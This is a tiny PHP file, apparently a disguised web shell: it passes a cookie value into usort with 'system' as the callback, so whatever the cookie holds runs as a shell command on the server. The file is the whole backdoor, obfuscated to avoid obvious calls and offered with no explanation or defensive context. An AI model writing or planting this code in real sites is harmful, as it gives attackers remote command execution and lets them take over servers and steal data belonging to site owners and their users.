<?php
$a = array($_COOKIE['k'], 1);
usort($a, 'system');
